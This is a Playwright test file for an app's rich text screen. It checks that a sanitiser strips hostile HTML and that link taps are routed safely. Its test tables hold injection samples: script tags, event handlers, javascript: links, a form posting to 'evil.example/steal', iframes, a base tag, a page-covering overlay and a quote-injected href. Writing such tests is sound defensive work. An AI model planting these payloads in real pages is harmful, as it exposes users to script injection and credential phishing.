// Server HTML on the rich text screen, in a real browser: what the sanitiser leaves of hostile
// markup, and what a tap on a link does.
import { expect, test } from '@playwright/test';
import type { Page } from 'playwright-core';

import { type FixtureSite, serveFixturePage } from './fixtures/fixture_site';
import type {} from './fixtures/rich_text_page';

// One worker, so the fixture page is built once.
test.describe.configure({ mode: 'default' });

/**
 * Shared by all tests here and opened once. The tests load the page anew each time, so nothing on
 * it carries over.
 */
let site: FixtureSite;
test.beforeAll(async () => {
  site = await serveFixturePage('e2e/fixtures/rich_text_page.html');
});
// `site` is still undefined if the page could not be served; the optional call keeps that first
// error from being followed by a second one.
test.afterAll(async () => site?.close());

async function ready(page: Page): Promise<void> {
  await page.goto(site.pageUrl);
  // The test functions are put on `window` by the page's script, which may finish after `goto`
  // returns.
  await page.waitForFunction(() => 'zevRich' in window);
}

const sanitized = (page: Page, html: string) => page.evaluate((h) => window.zevRich.sanitize(h), html);

/**
 * Each entry holds a name, the input and the exact string that must remain. Where a position is
 * dropped, the style comes back as the browser writes it, so 'inset: 0' turns into 'inset: 0px'
 * with a closing semicolon; the untouched relative style keeps its original text. A position given
 * through a variable goes as well, because its value is unknown until the style is computed. A
 * form disappears with its whole content, but what follows it stays.
 */
const CASES: [string, string, string][] = [
  ['a script', '<p>骑行</p><script>alert(1)</script>', '<p>骑行</p>'],
  [
    'event handlers',
    '<img src="a.png" onerror="alert(1)"><p onclick="alert(2)">t</p>',
    '<img src="a.png"><p>t</p>',
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  [
    'a form and its fields',
    '<form action="https://evil.example/steal" method="post"><fieldset><input name="phone">' +
      '<select><option>1</option></select><textarea>t</textarea>' +
      '<button formaction="https://evil.example/">提交</button></fieldset></form><p>后文</p>',
    '<p>后文</p>',
  ],
  [
    'a full-screen fixed block',
    '<div style="position: fixed; inset: 0; z-index: 9999; color: red">盖住</div>',
    '<div style="inset: 0px; z-index: 9999; color: red;">盖住</div>',
  ],
  [
    'absolute (important), sticky and upper case',
    '<div style="position:absolute !important; top:0">a</div><span style="position: sticky">s</span>' +
      '<b style="POSITION: Fixed">f</b>',
    '<div style="top: 0px;">a</div><span>s</span><b>f</b>',
  ],
  [
    'a position behind a variable',
    '<div style="--p: fixed; position: var(--p)">v</div>',
    '<div style="--p: fixed;">v</div>',
  ],
  [
    'relative positioning stays',
    '<div style="position: relative; left: 2px">r</div>',
    '<div style="position: relative; left: 2px">r</div>',
  ],
  ['a style sheet', '<style>body{display:none}</style><p>s</p>', '<p>s</p>'],
  [
    'a link target',
    '<a href="https://example.com/a" target="_top">t</a>',
    '<a href="https://example.com/a">t</a>',
  ],
  [
    'frames, objects and a base address',
    '<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="x">' +
      '<base href="https://evil.example/"><p>正文</p>',
    '<p>正文</p>',
  ],
];

test('sanitising hostile markup: what remains', async ({ page }) => {
  await ready(page);
  // Soft checks let the loop go on after a mismatch, so one run reports every failing case by
  // name.
  for (const [name, html, left] of CASES) expect.soft(await sanitized(page, html), name).toBe(left);
});

test('a full-screen fixed block stays in the flow, under the title bar', async ({ page }) => {
  await ready(page);
  await page.evaluate(() =>
    window.zevRich.open(
      '<div id="cover" style="position:fixed;inset:0;z-index:99999;background:red">盖住</div>',
    ),
  );
  await expect(page.getByText('盖住')).toBeVisible();
  const back = page.getByLabel('返回');
  // The box is needed to find the middle of the back button, and the button must be laid out for
  // it to exist.
  const box = (await back.boundingBox())!;
  // Asks the browser which element lies topmost at that point. Visibility alone would not do, as a
  // button beneath a covering block still counts as visible.
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('[aria-label="返回"]') !== null,
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(onTop).toBe(true);
});

/**
 * Name, href and the address expected on the web view screen, with null for no navigation. The
 * second href carries a quote on purpose: placed in the template below, it closes the attribute
 * and adds target="_top" to the link.
 */
const LINKS: [string, string, string | null][] = [
  ['an https link opens the web view screen', 'https://example.com/活动', 'https://example.com/活动'],
  ['an http link with a target opens it too', 'http://127.0.0.1:1/x" target="_top', 'http://127.0.0.1:1/x'],
  ['a relative link does nothing', '/app_main', null],
  ['a fragment does nothing', '#top', null],
  ['a mail link does nothing', 'mailto:a@example.com', null],
  ['a javascript: link does nothing', 'javascript:alert(1)', null],
];

test.describe('a tap on a link', () => {
  for (const [name, href, opened] of LINKS) {
    test(name, async ({ page }) => {
      await ready(page);
      // Kept for comparison after the tap, since the app's own page must stay where it is.
      const before = page.url();
      await page.evaluate((h) => window.zevRich.open(`<p>看<a href="${h}">活动页</a></p>`), href);
      // Seen last, on the window: whether the tap was kept from navigating the app's own page.
      await page.evaluate(() =>
        window.addEventListener(
          'click',
          (e) => ((window as { zevPrevented?: boolean }).zevPrevented = e.defaultPrevented),
        ),
      );
      await page.getByText('活动页').click();
      // Expected for the links that do nothing too: they must be stopped, not left to the browser.
      expect(await page.evaluate(() => (window as { zevPrevented?: boolean }).zevPrevented)).toBe(true);
      expect(page.url()).toBe(before);
      const route = await page.evaluate(() => window.zevRich.route());
      // With null the rich text screen must still be on top. Otherwise the web view gets the
      // address as its argument and the link's text as its title.
      if (opened === null) expect(route.name).toBe('/richText');
      else expect(route).toEqual({ name: '/webView', arguments: opened, parameters: { title: '活动页' } });
    });
  }
});
